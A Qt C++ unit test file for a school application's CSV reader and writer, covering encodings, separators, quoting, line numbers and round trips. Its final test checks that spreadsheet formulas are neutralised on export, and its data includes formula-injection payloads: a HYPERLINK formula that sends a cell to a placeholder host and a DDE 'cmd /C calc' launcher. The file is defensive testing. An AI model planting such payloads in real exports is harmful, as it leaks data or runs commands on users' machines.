/*
 * Checks the CSV reader and writer on exact bytes. Reading covers the encoding, the choice of
 * separator, quotes, and the line number given to each row or fault; writing covers the byte-order
 * mark, line ends and when a field is quoted. A round trip joins the two, and the last test shows
 * that fields a spreadsheet would take for formulas are changed on the way out and stay changed
 * when read back.
 */
#include "teacher/csv.h"
#include "tests/support/coretestmain.h"

using Rows = QList<QStringList>;

class TestCsv : public QObject
{
    Q_OBJECT
private slots:
    void read_data();
    void read();
    void write_data();
    void write();
    void roundTrip();
    void neutralised_data();
    void neutralised();
};

// The lines are those of the file where each row begins, from 1, and can run ahead of the row
// count. For a faulty file the rows are those completed before the fault, and badLine is not 0.
void TestCsv::read_data()
{
    QTest::addColumn<QByteArray>("bytes");
    QTest::addColumn<QString>("separator");
    QTest::addColumn<Rows>("rows");
    QTest::addColumn<QList<int>>("lines");
    QTest::addColumn<int>("badLine");
    QTest::addColumn<QString>("problem");

    QTest::newRow("semicolons, UTF-8 accents, CRLF")
        << QByteArray("NomeAlunno;IdAlunno\r\nRossi Niccol\xC3\xB2;12\r\n") << ";"
        << Rows{{"NomeAlunno", "IdAlunno"}, {"Rossi Niccolò", "12"}} << QList<int>{1, 2} << 0 << "";
    QTest::newRow("commas, LF") << QByteArray("a,b\nc,d\n") << "," << Rows{{"a", "b"}, {"c", "d"}}
                                << QList<int>{1, 2} << 0 << "";
    QTest::newRow("byte-order mark is not text")
        << QByteArray("\xEF\xBB\xBFNomeAlunno;IdAlunno\nD'Amico Luc\xC3\xA0;3\n") << ";"
        << Rows{{"NomeAlunno", "IdAlunno"}, {"D'Amico Lucà", "3"}} << QList<int>{1, 2} << 0 << "";
    // The byte F2 followed by a blank is not valid UTF-8, so the whole text is read as
    // Windows-1252, where 93 and 94 are curly quotes and 80 is the euro sign.
    QTest::newRow("Windows-1252 when not UTF-8")
        << QByteArray("Nome;Quota\r\nBell\xF2 \x93Z\x94;\x80 5\r\n") << ";"
        << Rows{{"Nome", "Quota"}, {"Bellò “Z”", "€ 5"}} << QList<int>{1, 2} << 0 << "";
    QTest::newRow("quotes: separator, doubled quotes, line break inside")
        << QByteArray("\"Rossi, Mario\";\"dice \"\"ciao\"\"\";\"riga1\r\nriga2\"\r\nx;y;z\r\n")
        << ";" << Rows{{"Rossi, Mario", "dice \"ciao\"", "riga1\r\nriga2"}, {"x", "y", "z"}}
        << QList<int>{1, 3} << 0 << "";
    // Counted blindly, two semicolons would beat one comma; the quoted ones are passed over and
    // the comma wins.
    QTest::newRow("separator in quotes does not count")
        << QByteArray("\"a;b;c\",d\n") << "," << Rows{{"a;b;c", "d"}} << QList<int>{1} << 0 << "";
    // With no separator in the header the semicolon is taken, so a comma further down doesn't
    // split anything.
    QTest::newRow("one column: semicolon")
        << QByteArray("NomeAlunno\n\"Verdi, Anna\"\n") << ";"
        << Rows{{"NomeAlunno"}, {"Verdi, Anna"}} << QList<int>{1, 2} << 0 << "";
    // A separator at the end of a line opens one more, empty field: four in the first row. Rows
    // may differ in length.
    QTest::newRow("empty fields, trailing separator, no final line end")
        << QByteArray("a;;b;\n\"\";x") << ";" << Rows{{"a", "", "b", ""}, {"", "x"}}
        << QList<int>{1, 2} << 0 << "";
    QTest::newRow("empty lines left out") << QByteArray("a\r\n\r\n\nb\n\n") << ";"
                                          << Rows{{"a"}, {"b"}} << QList<int>{1, 4} << 0 << "";
    QTest::newRow("lone CR ends a line")
        << QByteArray("a;b\rc;d") << ";" << Rows{{"a", "b"}, {"c", "d"}} << QList<int>{1, 2} << 0
        << "";
    QTest::newRow("empty file") << QByteArray() << ";" << Rows{} << QList<int>{} << 0 << "";

    // The quote runs to the end of the file; the opening line, 2, is the one that helps to find
    // it.
    QTest::newRow("bad: quote never closed, named at its opening line")
        << QByteArray("a;b\n\"open;x\nmore\n") << ";" << Rows{{"a", "b"}} << QList<int>{1} << 2
        << "non si chiude";
    QTest::newRow("bad: text after a closing quote")
        << QByteArray("a;b\nc;d\n\"e\"f;g\n") << ";" << Rows{{"a", "b"}, {"c", "d"}}
        << QList<int>{1, 2} << 3 << "dopo le virgolette";
    QTest::newRow("bad: quote inside a plain field, after a quoted line break")
        << QByteArray("a;\"1\n2\"\nRossi \"Bob\";3\n") << ";" << Rows{{"a", "1\n2"}}
        << QList<int>{1} << 3 << "virgolette dentro un campo";
}

void TestCsv::read()
{
    QFETCH(QByteArray, bytes);
    QFETCH(QString, separator);
    QFETCH(Rows, rows);
    QFETCH(QList<int>, lines);
    QFETCH(int, badLine);
    QFETCH(QString, problem);

    const Csv::Table table = Csv::read(bytes);
    QCOMPARE(QString(table.separator), separator);
    QCOMPARE(table.badLine, badLine);
    QVERIFY2(table.problem.contains(problem), qPrintable(table.problem));
    // ok() and badLine must agree, so callers may test either.
    QCOMPARE(table.ok(), badLine == 0);
    Rows gotRows;
    QList<int> gotLines;
    for (const Csv::Row &row : table.rows) {
        gotRows.append(row.fields);
        gotLines.append(row.line);
    }
    QCOMPARE(gotRows, rows);
    QCOMPARE(gotLines, lines);
}

// The literals are split after the mark where the text begins with A or a, which are hex digits
// and would be taken into the escape.
void TestCsv::write_data()
{
    QTest::addColumn<Rows>("rows");
    QTest::addColumn<QString>("separator");
    QTest::addColumn<QByteArray>("bytes");

    QTest::newRow("plain, BOM and CRLF")
        << Rows{{"Alunno", "Punteggio"}, {"Rossi Niccolò", "57"}} << ";"
        << QByteArray("\xEF\xBB\xBF"
                      "Alunno;Punteggio\r\nRossi Niccol\xC3\xB2;57\r\n");
    // Quotes go around a field with the separator, a quote, a line break, or a blank at either
    // end. The comma is plain text here, and an empty field is written as nothing.
    QTest::newRow("quoted when needed")
        << Rows{{"a;b", "dice \"ciao\"", "1\r\n2", " x", "y ", "a,b", ""}} << ";"
        << QByteArray(
               "\xEF\xBB\xBF\"a;b\";\"dice \"\"ciao\"\"\";\"1\r\n2\";\" x\";\"y \";a,b;\r\n");
    QTest::newRow("comma separator quotes commas") << Rows{{"a;b", "a,b"}} << ","
                                                   << QByteArray("\xEF\xBB\xBF"
                                                                 "a;b,\"a,b\"\r\n");
    QTest::newRow("no rows: only the mark") << Rows{} << ";" << QByteArray("\xEF\xBB\xBF");
}

void TestCsv::write()
{
    QFETCH(Rows, rows);
    QFETCH(QString, separator);
    QFETCH(QByteArray, bytes);
    QCOMPARE(Csv::write(rows, separator.front()), bytes);
}

// The fields have trailing blanks, tabs, a line break, quotes, both separators and an empty end,
// which an unquoted or trimmed field would lose.
void TestCsv::roundTrip()
{
    // What the results export writes, the class import reads back unchanged.
    const Rows rows = {{"Alunno", "Domanda 2", "Domanda 5"},
                       {"D'Amico Lucà", "Rendita  §Attributo§ Terreno ", "CAP\t\t\t4       "},
                       {"\"Zeta\"; ,", "riga\nnuova", ""}};
    for (const QChar separator : {u';', u','}) {
        const Csv::Table table = Csv::read(Csv::write(rows, separator));
        QVERIFY(table.ok());
        // The reader isn't told the separator: it must find it from the text, even with both
        // characters inside a quoted field.
        QCOMPARE(table.separator, separator);
        Rows back;
        for (const Csv::Row &row : table.rows)
            back.append(row.fields);
        QCOMPARE(back, rows);
    }
}

// An apostrophe is put before a field that begins with =, +, -, @, a tab or a carriage return.
// Those signs further in, or after a blank, change nothing. A field that already begins with an
// apostrophe gets no second one, so applying it twice gives the same text.
void TestCsv::neutralised_data()
{
    QTest::addColumn<QString>("field");
    QTest::addColumn<QString>("written");
    QTest::newRow("formula") << "=HYPERLINK(\"http://x/?\"&A2,\"7\")"
                             << "'=HYPERLINK(\"http://x/?\"&A2,\"7\")";
    QTest::newRow("plus") << "+1+cmd|' /C calc'!A0"
                          << "'+1+cmd|' /C calc'!A0";
    QTest::newRow("minus") << "-2+3"
                           << "'-2+3";
    QTest::newRow("at") << "@SUM(A1:A9)"
                        << "'@SUM(A1:A9)";
    QTest::newRow("tab") << "\t=1"
                         << "'\t=1";
    QTest::newRow("carriage return") << "\r=1"
                                     << "'\r=1";
    QTest::newRow("inside, kept") << "a=1+2"
                                  << "a=1+2";
    QTest::newRow("space first, kept") << " =1"
                                       << " =1";
    QTest::newRow("apostrophe first, kept") << "'=1"
                                            << "'=1";
    QTest::newRow("name with an apostrophe") << "D'Angelo Chiara"
                                             << "D'Angelo Chiara";
    QTest::newRow("empty") << ""
                           << "";
}

// What a spreadsheet would run as a formula is written as text, readable.
void TestCsv::neutralised()
{
    QFETCH(QString, field);
    QFETCH(QString, written);
    QCOMPARE(Csv::neutralised(field), written);
    // The raw field goes in, so this shows that write() neutralises by itself and that read()
    // doesn't take the apostrophe off. The second field keeps the row from being an empty line,
    // which read() would leave out, when the tested field is empty.
    const Csv::Table table = Csv::read(Csv::write({{field, QStringLiteral("x")}}));
    QVERIFY(table.ok());
    // value(0) gives an empty row if none was read, so the test fails instead of going out of
    // range.
    QCOMPARE(table.rows.value(0).fields, (QStringList{written, QStringLiteral("x")}));
}

VUVA_CORE_TEST_MAIN(TestCsv)
#include "tst_csv.moc"
